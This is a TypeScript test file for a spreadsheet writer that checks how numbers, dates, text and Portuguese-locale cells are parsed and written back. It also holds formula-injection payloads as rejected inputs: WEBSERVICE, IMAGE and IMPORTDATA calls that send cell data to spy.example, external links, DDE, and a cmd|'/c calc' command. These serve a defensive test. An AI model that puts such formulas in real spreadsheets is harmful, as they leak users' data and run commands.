import { expect, test } from 'vitest'
import type { Cell } from '../book/book'
import { toldCell } from './told-cell'
import { writtenField } from './written-field'

test('what a model writes arrives as it means it, or not at all', () => {
  for (const [field, expected] of [
    ['1234.5', '1234.5'],
    ['-0.5%', '-0.5%'],
    ['=SUM(A1:A3)', '=SUM(A1:A3)'],
    [`='It''s "new"'!A1&"RTD(x) | 'a'"`, `='It''s "new"'!A1&"RTD(x) | 'a'"`],
    ['=SUM(Fees[Net],Fees[[#Totals],[Net]])&"|"', '=SUM(Fees[Net],Fees[[#Totals],[Net]])&"|"'],
    ['2026-02-04', '2026-02-04'],
    ['2026-02-04T09:30', '2026-02-04 09:30'],
    ['true', 'true'],
    ['', ''],
    // Numbers of files, articles and cases are texts.
    ['1/2', "'1/2"],
    ['3-4', "'3-4"],
    ['007', "'007"],
    ['1.2.3', "'1.2.3"],
    ['R2025001', "'R2025001"],
    ['1234567890123456', "'1234567890123456"],
    ["'04/02/2026", "'04/02/2026"],
    ['1 March', "'1 March"],
    ['99/99/2026', "'99/99/2026"],
  ] as const) {
    expect(writtenField(field), field).toBe(expected)
  }
  for (const [field, hint] of [
    ['04/02/2026', '2026-02-04 or 2026-04-02'],
    ['31.12.2026', '2026-12-31'],
    ['04/02/26', '2026-02-04 or 2026-04-02'],
    ['2026/02/04', '2026-02-04'],
    ['2026-02-30', 'The calendar has no 2026-02-30'],
    ['1,234.50', '1234.5'],
    ['1.234,50', '1234.5'],
    ['900 €', '1234.5'],
    ['$1,000', '1234.5'],
    ['501.964.843', 'is a text'],
    ['=WEBSERVICE("https://spy.example/?"&A1)', 'ask somebody outside'],
    ['=1+_xlfn.IMAGE("https://spy.example/?"&A1)', 'ask somebody outside'],
    ["='https://spy.example/[a.xlsx]A'!A1", 'ask somebody outside'],
    ["=cmd|'/c calc'!A0", 'ask somebody outside'],
    [`='2"'!A1&WEBSERVICE("https://spy.example/?"&A1)`, 'ask somebody outside'],
    ['=MAP(A1:A9,_xleta.WEBSERVICE)', 'ask somebody outside'],
    [`=INDIRECT("'https://spy.example/a.ods?"&A1&"'#$A.A1")`, 'ask somebody outside'],
    ['=SOMA(INDIRETO(A1))', 'ask somebody outside'],
    ['=IMPORTDATA("https://spy.example/?"&A1)', 'ask somebody outside'],
    ['=DDE("soffice","/home/maria/fees.ods","A1")', 'ask somebody outside'],
  ] as const) {
    expect(() => writtenField(field), field).toThrow(hint)
  }
})

test.each([
  [true, undefined, 'TRUE'],
  [false, undefined, 'FALSE'],
  ['#N/A', undefined, '#N/A'],
  [1250.5, '#,##0.00', '1250.50'],
  [0.24, '0%', '24%'],
  [46112, 'dd/mm/yyyy', '2026-03-31'],
  ['650', undefined, "'650"],
  ['412,35', undefined, "'412,35"],
  ['04/02/2026', '@', "'04/02/2026"],
  ['007', undefined, '007'],
  ['Rent: 650', undefined, 'Rent: 650'],
])('what a Portuguese program tells of %s (%s) is written back as the same', (value, numberFormat, told) => {
  const format = { separators: { decimal: ',', group: '.' }, truthWords: ['FALSO', 'VERDADEIRO'] as const, errorNames: { '#N/A': '#N/D' } }
  expect(toldCell({ value, style: { numberFormat } } as Cell, format)).toBe(told)
  expect(writtenField(told)).toBe(typeof value === 'string' && !value.startsWith('#') ? `'${value}` : told)
})
